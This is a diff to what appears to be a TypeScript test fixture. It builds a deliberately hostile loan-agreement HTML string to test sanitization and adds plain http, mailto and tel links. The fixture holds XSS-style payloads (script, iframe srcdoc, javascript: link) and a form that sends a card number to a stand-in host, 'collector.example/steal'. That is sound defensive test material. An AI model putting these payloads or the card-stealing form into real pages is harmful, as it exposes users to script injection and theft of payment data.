@@ -28,8 +28,8 @@ export function hostileAgreementApplication(overrides: Partial<LoanApplicationRe
 
 /**
  * An agreement as a careless or compromised generator might send it: a script, event handlers, a
- * `javascript:` link, an embedded frame, a form, a page-wide style and a title, around the tables
- * and links a real agreement has. The global `__agreementHacked` is set by anything of it that runs.
+ * `javascript:` link, an unencrypted `http:` link, an embedded frame, a form, a page-wide style and
+ * a title, around the tables and links a real agreement has. The global `__agreementHacked` is set by anything of it that runs.
  */
 export const hostileAgreementHtml = [
   '<title>Loan agreement (title)</title>',
@@ -44,6 +44,7 @@ export const hostileAgreementHtml = [
   '<iframe srcdoc="<script>parent.__agreementHacked = \'frame\'</script>"></iframe>',
   '<form action="https://collector.example/steal"><input name="card" placeholder="Card number"><button>Send</button></form>',
   '<p>Questions? Read <a href="https://tallyrise.example/terms">our terms</a>.</p>',
+  '<p>Or read <a href="http://tallyrise.example/terms">the plain terms</a>, <a href="mailto:loans@tallyrise.example">write to us</a> or <a href="tel:+61255550100">call us</a>.</p>',
 ].join('\n');
 
 /**
